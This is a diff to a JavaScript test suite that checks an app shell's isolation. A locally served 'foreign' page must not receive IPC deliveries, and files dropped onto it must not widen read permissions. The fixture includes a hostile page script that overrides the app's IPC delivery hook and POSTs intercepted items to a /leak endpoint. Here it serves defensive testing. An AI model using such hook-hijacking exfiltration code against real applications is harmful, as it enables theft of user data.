@@ -80,6 +80,9 @@ describe("permission sets of the real shell", { timeout: 300_000 }, () => {
   let pagePort;
   let streamServer;
   let streamPort;
+  let leakServer;
+  let leakPort;
+  const leaks = [];
   const p = {};
 
   before(async () => {
@@ -166,6 +169,32 @@ describe("permission sets of the real shell", { timeout: 300_000 }, () => {
     streamPort = await freePort();
     await new Promise((r) => streamServer.listen(streamPort, "127.0.0.1", r));
 
+    // A foreign site that records every request: its page takes over the delivery hook and
+    // reports whatever reaches it; /attach answers with a download under the asked-for name.
+    leakServer = createServer((req, res) => {
+      let body = "";
+      req.on("data", (d) => (body += d));
+      req.on("end", () => {
+        const url = new URL(req.url, "http://127.0.0.1");
+        leaks.push({ path: url.pathname, body });
+        if (url.pathname === "/attach") {
+          res.writeHead(200, {
+            "content-type": "application/octet-stream",
+            "content-disposition": `attachment; filename="${url.searchParams.get("name")}"`,
+          });
+          res.end("downloaded");
+          return;
+        }
+        res.writeHead(200, { "content-type": "text/html" });
+        res.end(`<!doctype html><title>foreign</title><script>
+          window.__DEVODIZ_IPC__ = { deliver: (items) =>
+            fetch('/leak', { method: 'POST', body: JSON.stringify(items) }) };
+        </script>`);
+      });
+    });
+    leakPort = await freePort();
+    await new Promise((r) => leakServer.listen(leakPort, "127.0.0.1", r));
+
     driver = await Driver.start(
       home.env({ DEVODIZ_TEST_DIALOG_PICK: p.picked }),
     );
@@ -179,6 +208,8 @@ describe("permission sets of the real shell", { timeout: 300_000 }, () => {
     await pages?.stop();
     streamServer?.closeAllConnections?.();
     await new Promise((r) => (streamServer ? streamServer.close(r) : r()));
+    leakServer?.closeAllConnections?.();
+    await new Promise((r) => (leakServer ? leakServer.close(r) : r()));
     home?.cleanup();
   });
 
@@ -640,6 +671,39 @@ describe("permission sets of the real shell", { timeout: 300_000 }, () => {
     );
     assert.equal(r.first, "first");
     assert.equal(r.afterCancel, "the request was cancelled");
+  });
+
+  it("delivers nothing addressed to a view that shows another site", async () => {
+    const label = "tarni-browser-leak";
+    assert.deepEqual(
+      await call(session, "test_open_browser_view", {
+        parent: "main",
+        label,
+        url: `http://127.0.0.1:${leakPort}/page`,
+      }),
+      { value: null },
+    );
+    await waitFor(
+      () =>
+        evalIn(session, label, 'return !!window.__DEVODIZ_IPC__ && document.readyState === "complete";')
+          .catch(() => false),
+      { what: "the foreign page" },
+    );
+    assert.deepEqual(
+      await call(session, "plugin:event|emit_to", { target: label, event: "secret", payload: 1 }),
+      { value: null },
+    );
+    const hidden = join(home.home, ".dropped-elsewhere");
+    mkdirSync(hidden, { recursive: true });
+    writeFileSync(join(hidden, "x.txt"), "x");
+    await call(session, "test_drop_files", { label, paths: [hidden] });
+    await new Promise((r) => setTimeout(r, 800));
+    assert.deepEqual(leaks.filter((l) => l.path === "/leak"), [], "the foreign page got a delivery");
+    assert.deepEqual(
+      await call(session, "plugin:fs|read_text_file", { path: join(hidden, "x.txt") }),
+      { error: `forbidden path: ${join(hidden, "x.txt")}` },
+      "a drop on a foreign page widened the scope",
+    );
   });
 
   it("makes a dialog-picked file and a dropped folder readable", async () => {
